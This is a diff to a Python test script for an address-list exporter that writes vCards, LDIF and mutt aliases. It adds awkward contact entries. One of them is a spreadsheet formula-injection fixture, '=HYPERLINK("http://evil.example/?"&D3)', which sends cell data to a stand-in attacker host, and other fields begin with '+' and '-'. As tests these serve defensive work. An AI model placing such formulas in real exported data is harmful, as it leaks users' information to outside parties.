@@ -13,6 +13,7 @@ not match and exits 1, or prints "ok" and exits 0.
 
 import collections
 import os
+import re
 import pathlib
 import shutil
 import signal
@@ -34,8 +35,9 @@ Hit = collections.namedtuple("Hit", "name department code address")
 # Every hit of CODES in awkward_list.kyn. The name is the entry line up to
 # its first comma, the department the rest, both without the blanks around
 # them; of an address line with two addresses, each department gets the one
-# that holds its "@code.". The entries of sjo, fen, fal, mark, kan, qrtx
-# and odlx are no hits, though some of their addresses hold "qrt" or "odl".
+# that holds its "@code.". The entries of sjo, fen, fal, mark, kan, qrtx,
+# odlx and -1 are no hits, though some of their addresses hold "qrt" or
+# "odl".
 HITS = [
     Hit("Andersson Anna", "Registraturen", "qrt", "anna.andersson@qrt.kyn.example"),
     Hit("Åkerström-Öhrnäs Åsa-Märta Ingegärd Björklöf Sjögård Hällström Östlund",
@@ -46,7 +48,24 @@ HITS = [
     Hit("Xerxes", "Arkivet", "bx", "xerxes@bx.kyn.example"),
     Hit("Nyström Stig; Pelle", "Drift\\norr", "bx", "stig.nystrom@bx.kyn.example"),
     Hit("Dahl Dan", "<under bildande>", "odl", "dan.dahl@odl.kyn.example"),
+    Hit("Hansson Nils", "Båtvarvet", "qrt", "nils.hansson@qrt.båtvarv.example"),
+    Hit("Lind Karin", "Arkivet", "qrt", "KARIN.LIND@qrt.kyn.example"),
+    Hit("Ek Åsa", "Registraturen", "qrt", "åsa.ek@qrt.kyn.example"),
+    Hit("O'Hara Obi", "Registraturen", "bx", 'o"hara@bx.kyn.example'),
+    Hit('=HYPERLINK("http://evil.example/?"&D3)', "+Kansliet", "bx", "(evil)@bx.kyn.example"),
+    Hit("-Minus Mia", "-Hemma", "odl", "back\\slash@odl.kyn.example"),
+    Hit("Trasig Tor", "Drift", "odl", "tor@odl.kyn.(example)"),
 ]
+
+# The domain of nils.hansson in its ASCII form (IDNA 2008), as a directory's
+# "mail" holds it.
+ASCII_DOMAINS = {"qrt.båtvarv.example": "qrt.xn--btvarv-iua.example"}
+# What an LDAP directory cannot take, and the LDIF leaves out: the same DN,
+# letter case aside, as karin.lind@qrt; a local part that is not ASCII.
+NOT_IN_LDIF = {"KARIN.LIND@qrt.kyn.example", "åsa.ek@qrt.kyn.example"}
+# An address no mail program reads (mutt would drop "(example)" as a
+# comment): left out of the mutt alias, and named.
+NOT_IN_MUTT = {"tor@odl.kyn.(example)"}
 
 
 def entry_of(address):
@@ -60,6 +79,10 @@ DAN = entry_of("dan.dahl@odl.kyn.example")
 LONG_NAME = entry_of("asa-marta.akerstrom@qrt.kyn.example")
 XERXES = entry_of("xerxes@bx.kyn.example")
 STIG = entry_of("stig.nystrom@bx.kyn.example")
+ASA = entry_of("åsa.ek@qrt.kyn.example")
+MIA = entry_of("back\\slash@odl.kyn.example")
+KARIN = entry_of("karin.lind@qrt.kyn.example")
+KARIN_BX = entry_of("k.lind@bx.kyn.example")
 
 # --query TEXT... and the entries it finds: those whose name, department or
 # address holds every text, in any case, the national letters too.
@@ -68,12 +91,46 @@ QUERIES = [
     (["BLÅBÄR"], [OLLE]),  # Å and Ä find å and ä, in the department
     (["ÅKERSTRÖM", "märta"], [LONG_NAME]),
     (["stig;", "norr"], [STIG]),  # each text in another part of the entry
-    (["ODL.KYN"], [OLLE, DAN]),  # in the address; odlx.kyn is not odl.kyn
+    (["ODL.KYN.EX"], [OLLE, DAN, MIA]),  # in the address; odlx.kyn is not odl.kyn
     (["xerxes"], [XERXES]),  # a name of one word
     (["<under"], [DAN]),
     (["åkerström", "xerxes"], []),  # every text must be held
     (["nobody-by-that-name"], []),
+    (["ohrnas"], [LONG_NAME]),  # o and a typed find Ö and ä
+    (["asa", "ek"], [ASA]),  # a typed finds Å
+    (["åsa"], [LONG_NAME, ASA]),  # å typed finds å and Å, not a
+    (["k.lind@bx"], [KARIN_BX]),  # the second address of a line
+    (["karin", "registraturen"], [KARIN, KARIN_BX]),  # each address of a line
 ]
+
+
+ATOM = r"[A-Za-z0-9!#$%&'*+\-/=?^_`{|}~\u0080-\U0010FFFF]+"
+DOT_ATOM = re.compile(rf"{ATOM}(\.{ATOM})*")
+
+
+def as_mail_programs_read(address):
+    """An address as RFC 5322 writes it: a local part that is no dot-atom in
+    quotes, with a backslash before each quote and backslash."""
+    local, _, domain = address.rpartition("@")
+    if DOT_ATOM.fullmatch(local):
+        return address
+    return '"' + re.sub(r'(["\\])', r"\\\1", local) + '"@' + domain
+
+
+def every_entry():
+    """Each address of the awkward list with its entry line's name and
+    department, as --query without a text lists them: the lines from 24
+    on, an address line (one that holds "@") and the line before it."""
+    lines = AWKWARD_LIST.read_bytes().decode("utf-8").split("\r\n")[23:]
+    entries = []
+    for before, line in zip([""] + lines, lines):
+        if "@" not in line:
+            continue
+        name, _, department = before.partition(",")
+        for word in re.split(r"[ ,;<>\t]+", line):
+            if "@" in word:
+                entries.append((word, name.strip(), department.strip()))
+    return entries
 
 # The organisation of the vCards' ORG when no settings file names one.
 ORGANISATION = "KYN"
